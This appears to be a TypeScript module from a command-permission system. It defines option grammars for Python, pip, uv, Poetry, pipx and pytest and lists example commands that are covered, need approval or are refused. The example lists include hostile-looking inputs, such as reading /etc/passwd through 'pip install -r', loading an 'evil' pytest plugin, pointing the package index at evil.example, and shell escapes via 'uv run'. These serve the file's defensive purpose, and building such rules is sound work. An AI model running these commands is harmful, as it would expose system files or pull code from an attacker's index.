// Python: the interpreter, its package managers and pytest. Each table lists what its tool's words do (see toolGrammar); its
// examples below say what a named rule covers and what it must ask for.

import { args, exactOnly, program, subcommands, type ToolSpec } from "../../toolGrammar";
import type { Family } from "../examples";

/**
 * A warning filter ("action:message:category:module:lineno") whose category
 * is a built-in class: Python and pytest import the module of a dotted one
 * ("ignore::antigravity.X" opens the browser).
 */
const builtinWarning = (filter: string): boolean => !(filter.split(":")[2] ?? "").includes(".");

/** The modules "-m" names that are the tools of their names ("python3 -m pip"). */
const moduleTools = "pip pytest uv poetry pipx";

const pythonInterpreter: ToolSpec = {
  style: "gnu",
  root: program(`-B -b -d -E -I -O -P -q -R -s -S -u -v -W= -V --version -h --help -m=`, "plain", {
    passOnAfter: ["-m"],
    // The modules that are the tools of their names; any other ("python -m cat") is judged as a script is.
    tools: moduleTools,
    values: { "-W": builtinWarning },
  }),
};

const pipInstall = `-r= --requirement= -e= --editable= -c= --constraint= -U --upgrade --upgrade-strategy= --force-reinstall
  -I --ignore-installed --no-deps --pre --dry-run --no-build-isolation --only-binary= --no-binary=
  --prefer-binary --require-hashes -i= --index-url= --extra-index-url= --no-index -f= --find-links=
  --no-warn-script-location --no-warn-conflicts --compile --no-compile`;
const pipCommon = `-q --quiet -v --verbose --no-input --disable-pip-version-check --no-color --isolated
  --require-virtualenv --no-cache-dir --exists-action=`;
const pip: ToolSpec = {
  style: "gnu",
  everywhere: pipCommon,
  root: subcommands(`-V --version -h --help`, {
    // A package named by a folder outside the project is built, its setup code run.
    install: args(pipInstall, { inProject: true }),
    uninstall: args(`-y --yes -r= --requirement=`),
    list: args(`-o --outdated -u --uptodate -e --editable -l --local --user --pre --format= --not-required
      --exclude-editable --include-editable --exclude=`),
    show: args(`-f --files`),
    freeze: args(`-l --local --user --all --exclude-editable --exclude=`),
    "check inspect debug search": args(``),
    // It reads the files it is given.
    hash: args(`-a= --algorithm=`, { inProject: true }),
  }),
};

/** uv's global options; the resolver's and the project's are per command. */
const uvGlobal = `-q --quiet -v --verbose --offline --no-cache -n --color= --native-tls --no-progress`;
const uvResolve = `--upgrade -U --upgrade-package= -P= --prerelease= --index-url= -i= --extra-index-url=
  --default-index= --index=`;
const uvProject = `${uvResolve} --frozen --locked --all-extras --extra= --dev --no-dev --only-dev --group= --no-group=
  --all-groups --package= --all-packages --no-editable`;
const uv: ToolSpec = {
  style: "gnu",
  everywhere: uvGlobal,
  root: subcommands(`-V --version -h --help`, {
    pip: subcommands(``, {
      // "sync" installs what the requirements files it names list, built where they say.
      "install sync": args(`${uvResolve} -r= --requirement= -e= --editable= -c= --constraint= --no-deps --reinstall
        --dry-run --only-binary= --no-binary= --compile-bytecode`, { inProject: true }),
      "uninstall list show freeze check tree": args(`-r= --requirement= --outdated --format= --strict
        --depth= -d --files --exclude-editable`),
    }),
    "sync lock add remove tree": args(`${uvProject} --no-sync --inexact --exact --no-install-project
      --no-install-workspace --dry-run --check --optional= -r= --requirements= --editable --rev= --tag= --branch=
      --depth= -d --outdated --invert --universal --no-dedupe`, { inProject: true }),
    // Without the index options: a rule of what runs is not one of where its packages come from.
    run: program(
      `--frozen --locked --no-sync --all-extras --extra= --dev --no-dev --only-dev --group= --no-group= --all-groups
       --package= --all-packages --no-editable`,
      "plain",
      { onPath: true },
    ),
    tool: subcommands(``, { "list dir": args(`--show-paths --show-version-specifiers`) }),
    // A request may name an interpreter by its path or its name on the PATH, which uv runs to ask its version.
    python: subcommands(``, { "list find dir": args(`--only-installed --all-versions --all-platforms`, { maxPlain: 0 }) }),
    version: args(`--short --output-format= --dry-run --package=`),
  }),
};

const poetryCommon = `-q --quiet -v -vv -vvv --verbose -n --no-interaction --ansi --no-ansi --no-plugins --no-cache`;
const poetry: ToolSpec = {
  style: "gnu",
  everywhere: poetryCommon,
  root: subcommands(`-V --version -h --help`, {
    install: args(`--no-root --only= --with= --without= --sync --all-extras -E= --extras= --dry-run --compile
      --only-root --all-groups --no-directory`),
    "update lock": args(`--only= --with= --without= --dry-run --lock --regenerate --no-update`),
    show: args(`--tree --latest -l --outdated -o --only= --with= --without= --why --all -a --top-level -T
      --no-truncate`),
    check: args(`--lock --strict`),
    "add remove": args(`-G= --group= -D --dev -E= --extras= --optional --allow-prereleases --dry-run --lock`, {
      inProject: true,
    }),
    version: args(`-s --short --dry-run --next-phase`),
    build: args(`-f= --format= --clean`),
    env: subcommands(``, { info: args(`-p --path -e --executable`), list: args(`--full-path`) }),
    run: program(``, "plain", { onPath: true }),
  }),
};

const uvx: ToolSpec = { style: "gnu", root: program(`-q --quiet -v --verbose --offline --no-cache -n`, "plain") };
const pipx: ToolSpec = { style: "gnu", root: subcommands(`--version -h --help`, { run: program(`-q --quiet`, "plain"), list: args(``) }) };

/**
 * pytest, without the options that load plugins or configuration ("-p",
 * "-c", "-o"), write files ("--junitxml", "--basetemp", "--debug") or wait
 * for a terminal ("--pdb"). Since 8.2 it reads more words from a file named
 * "@file"; it loads the plugin a word beginning with "-p" names wherever the
 * word stands, also after "--"; a warning filter may name a module to import.
 */
const pytest: ToolSpec = {
  style: "gnu",
  readAnywhere: ["@", "-p"],
  root: args(
    `-k= -m= -x --exitfirst --maxfail= -q --quiet -v --verbose -s --capture= -l --showlocals --no-showlocals --tb= -r=
     --lf --last-failed --ff --failed-first --nf --new-first --sw --stepwise --sw-skip --stepwise-skip --co
     --collect-only --durations= --durations-min= --no-header --no-summary -W= --pythonwarnings= --strict-markers
     --strict-config --color= --code-highlight= --disable-warnings --disable-pytest-warnings --runxfail --setup-show
     --setup-only --setup-plan --fixtures --fixtures-per-test --markers --full-trace --import-mode= --doctest-modules
     --doctest-glob= --ignore= --ignore-glob= --deselect= --continue-on-collection-errors --cache-clear -n= --version
     -V -h --help`,
    { inProject: true, values: { "-W": builtinWarning, "--pythonwarnings": builtinWarning } },
  ),
};

/** An interpreter: with options alone it reads code from its input, and "-c" runs the code given. */
const pythonRuns = { any: "code", entries: "-c" } as const;

/**
 * The standard library's modules (Python 3.10 to 3.13, "sys.stdlib_module_names"). "python3 -m pip" imports some of
 * them (traceback, linecache) while the folder it runs in still comes first on its module path.
 */
const standardModules = `
  __future__ _abc _aix_support _android_support _ast _asyncio _bisect _blake2 _bootsubprocess _bz2 _codecs
  _codecs_cn _codecs_hk _codecs_iso2022 _codecs_jp _codecs_kr _codecs_tw _collections _collections_abc _colorize
  _compat_pickle _compression _contextvars _crypt _csv _ctypes _curses _curses_panel _datetime _dbm _decimal
  _elementtree _frozen_importlib _frozen_importlib_external _functools _gdbm _hashlib _heapq _imp _interpchannels
  _interpqueues _interpreters _io _ios_support _json _locale _lsprof _lzma _markupbase _md5 _msi _multibytecodec
  _multiprocessing _opcode _opcode_metadata _operator _osx_support _overlapped _pickle _posixshmem _posixsubprocess
  _py_abc _pydatetime _pydecimal _pyio _pylong _pyrepl _queue _random _scproxy _sha1 _sha2 _sha256 _sha3 _sha512
  _signal _sitebuiltins _socket _sqlite3 _sre _ssl _stat _statistics _string _strptime _struct _suggestions
  _symtable _sysconfig _thread _threading_local _tkinter _tokenize _tracemalloc _typing _uuid _warnings _weakref
  _weakrefset _winapi _wmi _zoneinfo abc aifc antigravity argparse array ast asynchat asyncio asyncore atexit
  audioop base64 bdb binascii binhex bisect builtins bz2 cProfile calendar cgi cgitb chunk cmath cmd code codecs
  codeop collections colorsys compileall concurrent configparser contextlib contextvars copy copyreg crypt csv
  ctypes curses dataclasses datetime dbm decimal difflib dis distutils doctest email encodings ensurepip enum errno
  faulthandler fcntl filecmp fileinput fnmatch fractions ftplib functools gc genericpath getopt getpass gettext glob
  graphlib grp gzip hashlib heapq hmac html http idlelib imaplib imghdr imp importlib inspect io ipaddress itertools
  json keyword lib2to3 linecache locale logging lzma mailbox mailcap marshal math mimetypes mmap modulefinder msilib
  msvcrt multiprocessing netrc nis nntplib nt ntpath nturl2path numbers opcode operator optparse os ossaudiodev
  pathlib pdb pickle pickletools pipes pkgutil platform plistlib poplib posix posixpath pprint profile pstats pty
  pwd py_compile pyclbr pydoc pydoc_data pyexpat queue quopri random re readline reprlib resource rlcompleter runpy
  sched secrets select selectors shelve shlex shutil signal site smtpd smtplib sndhdr socket socketserver spwd
  sqlite3 sre_compile sre_constants sre_parse ssl stat statistics string stringprep struct subprocess sunau symtable
  sys sysconfig syslog tabnanny tarfile telnetlib tempfile termios textwrap this threading time timeit tkinter token
  tokenize tomllib trace traceback tracemalloc tty turtle turtledemo types typing unicodedata unittest urllib uu
  uuid venv warnings wave weakref webbrowser winreg winsound wsgiref xdrlib xml xmlrpc zipapp zipfile zipimport zlib
  zoneinfo`;

/** The files Python imports as the module `path` names: its source, its compiled file and a library of machine code. */
const moduleFiles = (path: string): string[] => [".py", ".pyc", ".so", ".*.so"].map((ending) => `${path}${ending}`);

export const pythonFamily: Family = {
  // Python looks for the module "-m" names in the folder it runs in, the project's root, before its own: "python3 -m
  // pip list" runs the project's pip.py or pip folder. So it does for every module it imports until the tool drops
  // that folder, as a file or a package ("python3 -m pip" imports traceback.py or traceback/__init__.py there; a
  // folder without one is only a namespace, which the standard library's module of that name outranks). A module's
  // compiled file stands for it where no source does, and Python 3.10's may be plain text ("traceback.pyc"); a
  // library of machine code comes first, and may be plain text too ("traceback.so", whose start runs). pyenv runs
  // the Python a .python-version file in the folder a command runs in or above names, among those installed: an older
  // one's pip imports modules of other names from that folder before it drops it ("python3 -m pip list" under 3.6
  // imports socks.py). uv and Poetry run the programs of the project's environment, its .venv ("uv run ruff" runs
  // .venv/bin/ruff), as does every command while it is active; Python runs the code of a .pth file in its
  // site-packages as it starts.
  ownFiles: [
    ".python-version",
    ".venv/",
    ...moduleTools.split(" ").flatMap((module) => [...moduleFiles(`/${module}`), `/${module}/`]),
    ...standardModules
      .trim()
      .split(/\s+/u)
      .flatMap((module) => [...moduleFiles(`/${module}`), ...moduleFiles(`/${module}/__init__`)]),
  ],
  tables: {
    python: { ...pythonInterpreter, offerWords: 2, versions: true, runs: pythonRuns },
    python3: { ...pythonInterpreter, offerWords: 2, versions: true, runs: pythonRuns },
    py: { ...pythonInterpreter, offerWords: 2, versions: true, runs: pythonRuns },
    // PyPy: no table knows its words.
    pypy: { ...exactOnly, runs: pythonRuns },
    pip: { ...pip, offerWords: 2, versions: true },
    pip3: { ...pip, offerWords: 2, versions: true },
    uv: { ...uv, offerWords: 2, versions: true, runs: { entries: "run" } },
    poetry: { ...poetry, offerWords: 2, versions: true, runs: { entries: "run" } },
    uvx: { ...uvx, offerWords: 1, runs: { any: "code" } },
    pipx: { ...pipx, offerWords: 1, runs: { any: "code", entries: "run" } },
    pytest: { ...pytest, offerWords: 1 },
  },
  examples: {
  covers: [
    ["python -B -m pytest", "python -B -m pytest -k slow tests"],
    // A rule of a script covers its exact command alone.
    ["pipx a -- b", "pipx a -- b"],
    ["pypy a -- b", "pypy a -- b"],
    ["pypy3 a -- b", "pypy3 a -- b"],
    ["python -m pytest", "python -m pytest -q"],
    ["python3 -m pip", "python3 -m pip list"],
    ["py -m pytest", "py -m pytest -q"],
    ["pip3.11", "pip3.11 list --outdated"],
    ["pip3", "pip3 list"],
    ["uv run pytest", "uv run pytest -q"],
    ["poetry run pytest", "poetry run pytest -q"],
    ["pipx list", "pipx list"],
    ["pytest", "pytest -k slow tests"],
    ["uvx ruff", "uvx ruff"],
    ["pip install", "pip install -r requirements.txt"],
    ["uv pip list", "uv pip list --outdated"],
    // A glob that can only name files of one folder of the project.
    ["pytest", "pytest tests/t.py::test_x[1-2]"],
    ["python -m pytest", "python -m pytest -q"],
    ["uv", "uv pip install ruff"],
    ["uv", "uv tool list"],
    ["python -m pytest", "python -m pytest -q"],
    ["python3.11 -m pytest", "python3.11 -m pytest -q tests"],
    ["python3 -m pip", "python3 -m pip list"],
    ["pip3.11", "pip3.11 list --outdated"],
    ["uv run pytest", "uv run pytest -q"],
    ["poetry run pytest", "poetry run pytest -q"],
    ["pytest", "pytest -k slow tests"],
    ["pip install", "pip install -r requirements.txt"],
    ["pip install", "pip install -e ."],
    ["uv python find", "uv python find"],
    ["python3 -m pytest", "python3 -m pytest -q"],
    ["python3 -m pip", "python3 -m pip list"],
    ["uv run pytest", "uv run pytest -q"],
    ["uv run python -m pytest", "uv run python -m pytest -q"],
    ["poetry run pytest", "poetry run pytest -q"],
    ["pytest", "pytest -q tests"],
    ["pytest", "pytest -W ignore::DeprecationWarning"],
    ["uv run pytest", "uv run pytest -W error::UserWarning"],
    ["pip install", "pip install requests"],
    ["pip install", "pip install --index-url https://pypi.org/simple requests"],
    ["pytest", "pytest -W ignore:message.with.dots"],
    ["pipx list", "pipx list"],
    ["pytest", "pytest -q -- tests/test_a.py"],
    ["poetry run pytest", "poetry run pytest -q -- tests"],
    ["uv run git log", "uv run git log -- README.md"],
    ["uv pip sync", "uv pip sync requirements.txt"],
    ["pip hash", "pip hash dist/x.whl"],
  ],
  asks: [
    // "-W" takes "-m" as its value: the file "pytest" of the project runs, given the words after it.
    ["python -W -m pytest", "python -W -m pytest -q"],
    // A module or program handed the words is named as written: "PIP" is no pip.
    ["python3 -m pip list", "python3 -m PIP list"],
    ["python3 -m pytest", "python3 -m Pytest"],
    ["uv run make", "uv run Make"],
    ["uv run pytest", "uv run PYTEST"],
    ["uvx black", "uvx BLACK"],
    ["pipx run black", "pipx run BLACK"],
    ["poetry run pytest", "poetry run PYTEST"],
    ["pipx a -- b", "pipx a -- b z"],
    ["pipx a -- b", "pipx a"],
    ["pypy a -- b", "pypy a -- b z"],
    ["pypy a -- b", "pypy a"],
    ["pypy3 a -- b", "pypy3 a -- b z"],
    ["pypy3 a -- b", "pypy3 a"],
    ["python", "python -c 'import os'"],
    ["python3", "python3 evil.py"],
    ["py", "py -Bc x"],
    ["pip3", "pip3 install ../x"],
    ["uv", "uv run evil.py"],
    ["poetry", "poetry run evil"],
    ["pipx", "pipx run cowsay"],
    ["pytest", "pytest -p evil"],
    ["uvx ruff", "uvx ruff check --config /outside/x.toml"],
    // Writes outside the project.
    ["pip install", "pip install --user requests"],
    ["uv pip list", "uv pip install x"],
    ["pytest", "pytest tests/*/x.py"],
    ["pytest", "pytest ./*"],
    ["pytest", "pytest tests/../../*"],
    ["pytest", "pytest *"],
    ["pytest", "pytest tests/$X*"],
    ["uv", "uv run evil.py"],
    ["uv", "uv tool run ruff"],
    ["uv tool", "uv tool run ruff"],
    ["pipx", "pipx run cowsay"],
    ["poetry", "poetry run evil"],
    ["python", "python -c 'import os'"],
    ["python3 manage.py", "python3 manage.py shell -c x"],
    ["py", "py -Bc x"],
    ["pypy3", "pypy3 -c x"],
    ["python3 manage.py", "python3 manage.py shell '-c' x"],
    ["python", "python -m --x"],
    ["pytest", "pytest ./../tests"],
    ["pytest", "pytest /tmp/evil_test.py"],
    ["pytest", "pytest -p evil"],
    ["pytest", "pytest --basetemp=/"],
    ["pytest", "pytest --junitxml=../report.xml"],
    ["uv run pytest", "uv run --index-url http://evil.example/simple pytest"],
    // Versioned names are their tool.
    ["pip3.11", "pip3.11 --python ./evil.sh list"],
    ["python3.11", "python3.11 evil.py"],
    ["python3.11 -m pytest", "python3.11 evil.py"],
    ["python3.11", "python3.11 -c 'import os'"],
    ["python3.12 -m pytest", "python3.12 -m pytest -p evil"],
    // After "-m X" the words are X's; a container, pod or module to fetch fixes nothing that runs.
    ["python3 -m pip", "python3 -m pip --python ./evil.sh list"],
    ["python3 -m pip", "python3 -m pip config set global.index-url http://evil.example/simple"],
    ["python3 -mpip", "python3 -mpip --python ./evil.sh list"],
    ["python -m pytest", "python -m pytest -p evil"],
    // A rule that ends before the program's name fixes no program.
    ["uv run", "uv run evil.py"],
    ["python", "python evil.py"],
    ["python -m", "python -m evil"],
    // An option's value that names a place outside the project, whole or after its "=": files to read or
    // build from ("pip install -r" shows a line of the file it cannot read, kubectl prints a template file).
    ["pip install", "pip install -r /etc/passwd"],
    ["pip install", "pip install --requirement=/etc/passwd"],
    ["pip install", "pip install -e ../x"],
    ["uv pip install", "uv pip install -r /etc/passwd"],
    ["pip install", "pip install ../x"],
    ["uv add", "uv add ../x"],
    ["poetry add", "poetry add ../x"],
    ["uv pip install", "uv pip install ../x"],
    ["uv python find", "uv python find ./evil.sh"],
    ["uv python", "uv python list ./evil.sh"],
    // "pip hash" reads the file it is given.
    ["pip", "pip hash /etc/hostname"],
    ["python3 -m pip", "python3 -m pip hash ../x.whl"],
  ],
  offers: [
    ["python -W -m pytest -q", "python -W -m pytest -q", true],
    ["uv pip list", "uv pip list", false],
    ["pytest tests/t.py::test_x[1-2]", "pytest", false],
    ["pytest -k slow tests", "pytest", false],
    ["python -m pytest -q", "python -m pytest", false],
    ["python3.11 -m pytest", "python3.11 -m pytest", false],
    ["pip3.11 install ruff", "pip3.11 install", false],
    ["python3 -m pip list", "python3 -m pip list", false],
    // Words that end at a group would reach its every subcommand ("pip install"): none is offered.
    ["python3 -m pip", null, false],
    ["python3 -B -m pip", null, false],
    ["uv run python -m pip", null, false],
    ["uv run make", null, false],
    ["uv run --frozen", null, false],
    ["uv run make test", "uv run make test", false],
    ["pip", null, false],
    ["uv pip", null, false],
    ["uv pip -q", null, false],
    ["uv", null, false],
    ["poetry", null, false],
    ["python3 -m pip -q", "python3 -m pip -q", true],
    ["pip install x", "pip install", false],
    ["uv -q pip list", "uv -q pip list", false],
    ["python3 -m pip -q list", "python3 -m pip -q list", false],
    ["python3 -m pip --version", "python3 -m pip --version", true],
    ["pip3.11 --version", "pip3.11 --version", true],
    // Quotes change nothing the program gets.
    ["'pip' --version", "'pip' --version", true],
    ["python3 -m pip '--version'", "python3 -m pip '--version'", true],
    ["uv run pytest -q", "uv run pytest", false],
    ["python3.11", null, false],
    ["pytest --cov=src", "pytest --cov=src", true],
    ["python3 -m pip --version", "python3 -m pip --version", true],
    // Never broader than the command's own tables allow.
    ["uv run python -m pytest -q", "uv run python -m pytest", false],
    ["python3 -m pytest -q", "python3 -m pytest", false],
    // The module an option names begins its own offer, also after options of python's own.
    ["python -B -m pytest -q", "python -B -m pytest", false],
    ["python3 -W ignore -m pytest tests", "python3 -W ignore -m pytest", false],
    ["python3 -mpytest -q", "python3 -mpytest", false],
    ["poetry run pytest -q", "poetry run pytest", false],
    ["python3 -m timeit 1+1", "python3 -m timeit 1+1", true],
    ["python3 -m cat README.md", "python3 -m cat README.md", true],
    ["uv run python -m grep -r x", "uv run python -m grep -r x", true],
    ["poetry run sed -n 1p README.md", "poetry run sed -n 1p README.md", true],
    ["uv run pytest -k run", "uv run pytest", false],
    ["uv run pytest -m slow", "uv run pytest", false],
    ["uv run python -m pytest -k run", "uv run python -m pytest", false],
    ["poetry run pytest -- run", "poetry run pytest", false],
    ["uv run git log --grep run", "uv run git log", false],
    ["uv sync --package run", "uv sync --package run", false],
    ["python3 -m pytest -m slow", "python3 -m pytest", false],
    ["python3 -m pytest -k exec", "python3 -m pytest", false],
    ["pytest -k exec", "pytest", false],
    ["python3 manage.py -c", "python3 manage.py -c", true],
    ["pipx run cowsay run", "pipx run cowsay run", true],
    // None for a glob, or for what could run any command.
    ["poetry run bash scripts/check.sh", null, false],
    ["uv run python", null, false],
    ["poetry run sed -n 1p *.md", null, false],
    ["uv tool run", null, false],
  ],
    refuses: [
      "poetry run bash",
      "poetry run bash scripts/check.sh",
      "poetry run /usr/bin/env touch x",
      "uv run env",
      "uv run sudo touch x",
      "uv run xargs touch",
      "uv run BASH -c ls",
      "uv run '/bin/bash' -c ls",
      "uv run bash5.2 x.sh",
      "uv run python",
      "uv run python3.11 -u",
      "uv run node",
      "uv run npm exec",
      "uv run git -c",
      "uv run $X",
      "uv --unknown run bash -c ls",
      "python3 -m $X",
      "python3 -W ignore",
      "uv run python -W ignore",
      "uvx bash",
      "pipx run bash",
      "pipx run --spec evil bash",
      "uv tool run bash",
      "poetry run -- sudo touch x",
      // Past an option no table knows, not only after a word that hands on.
      "uv --unknown run --with x bash",
      "pytest --unknown x python",
      // Options alone after a word that hands on: the next word may name any program a table knows ("uv run --frozen
      // git push", "uv run --frozen make").
      "uv run --frozen",
      "uv run --package x",
      "uv -q run --frozen",
      "poetry run -q",
    ],
},
};
